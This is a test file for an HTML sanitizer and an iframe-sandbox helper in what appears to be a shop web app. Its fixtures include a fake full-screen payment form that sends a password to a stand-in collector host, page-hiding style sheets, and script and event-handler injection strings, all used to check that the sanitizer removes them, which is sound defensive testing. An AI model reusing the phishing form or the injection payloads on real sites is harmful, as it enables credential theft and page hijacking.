import { describe, it, expect } from 'vitest'
import { safeHtml } from './safeHtml'
import { frameSandbox } from './frameSandbox'

/** The elements and attributes left in sanitized HTML, parsed as the page would parse it. */
function parsed(html: string) {
  const box = document.createElement('div')
  box.innerHTML = safeHtml(html)
  const all = Array.from(box.querySelectorAll('*'))
  return {
    box,
    tags: all.map((e) => e.tagName.toLowerCase()),
    styled: all.filter((e) => e.hasAttribute('style')).length,
    handlers: all.filter((e) => Array.from(e.attributes).some((a) => /^on/i.test(a.name))).length,
  }
}

const FAKE_PAY_FORM = `
<div style="position:fixed;inset:0;z-index:99999;background:#fff">
  <h3>支付验证</h3>
  <form action="https://collector.invalid/steal" method="post">
    <input type="password" name="pw" placeholder="请输入支付密码">
    <textarea name="note"></textarea>
    <select name="bank"><option>青穗银行</option></select>
    <button type="submit">确认支付</button>
  </form>
</div>`

describe('safeHtml', () => {
  it.each([
    ['a full-screen look-alike pay form', FAKE_PAY_FORM, ['form', 'input', 'textarea', 'select', 'button']],
    ['a style sheet that blanks every page', '<style>body,.page-frame{display:none!important}</style><p>鲜笋</p>', ['style']],
    ['a style sheet inside an svg', '<svg><style>*{visibility:hidden}</style></svg><p>鲜笋</p>', ['style']],
    ['controls outside a form', '<input value="x"><button onclick="alert(1)">领取</button>', ['input', 'button']],
    ['a script and an event attribute', '<script>alert(1)</script><img src="x.png" onerror="alert(1)">', ['script']],
  ])('takes out %s', (_, html, gone) => {
    const out = parsed(html)
    for (const tag of gone) expect(out.tags).not.toContain(tag)
    expect(out.styled).toBe(0)
    expect(out.handlers).toBe(0)
    expect(out.box.innerHTML).not.toMatch(/display:\s*none|visibility|collector\.invalid/)
  })

  it('drops inline style and keeps the formatting and text around it', () => {
    const out = parsed('<p style="position:fixed;top:0;left:0;width:100vw;height:100vh"><strong>五月鲜</strong>春笋<img src="https://cdn.invalid/a.png" alt="笋"></p>')
    expect(out.tags).toEqual(['p', 'strong', 'img'])
    expect(out.styled).toBe(0)
    expect(out.box.textContent).toBe('五月鲜春笋')
    expect(out.box.querySelector('img')!.getAttribute('src')).toBe('https://cdn.invalid/a.png')
  })

  it('leaves the text of the fake pay form as text only, with nothing to type into or send', () => {
    const out = parsed(FAKE_PAY_FORM)
    expect(out.tags).toEqual(['div', 'h3', 'option'])
    expect(out.box.textContent).toContain('支付验证')
  })

  it.each([null, undefined, 42, ''])('gives empty text for %j', (v) => {
    expect(safeHtml(v)).toBe('')
  })
})

describe('frameSandbox', () => {
  const APP = 'https://shop.example/#/pages/public/navUrl?url=x'
  const list = (s: string | null) => (s === null ? null : s.split(' ').sort())

  it.each([
    ['another origin keeps its own', 'https://articles.example/a?id=1', ['allow-forms', 'allow-same-origin', 'allow-scripts']],
    ['another port is another origin', 'https://shop.example:8443/help', ['allow-forms', 'allow-same-origin', 'allow-scripts']],
    ['plain http of the same host is another origin', 'http://shop.example/help', ['allow-forms', 'allow-same-origin', 'allow-scripts']],
    ['the app’s own origin gets none', 'https://shop.example/h5/#/article_detail?id=1', ['allow-forms', 'allow-scripts']],
    ['a script address opens nothing', 'javascript:alert(1)', null],
    ['a data address opens nothing', 'data:text/html,<p>x</p>', null],
    ['relative text opens nothing', '/pages/index/index', null],
  ])('%s', (_, address, sandbox) => {
    expect(list(frameSandbox(address, APP))).toEqual(sandbox)
  })

  it('never lets a frame navigate the app or open popups', () => {
    for (const address of ['https://articles.example/', 'https://shop.example/x']) {
      expect(frameSandbox(address, APP)).not.toMatch(/top-navigation|popups/)
    }
  })
})
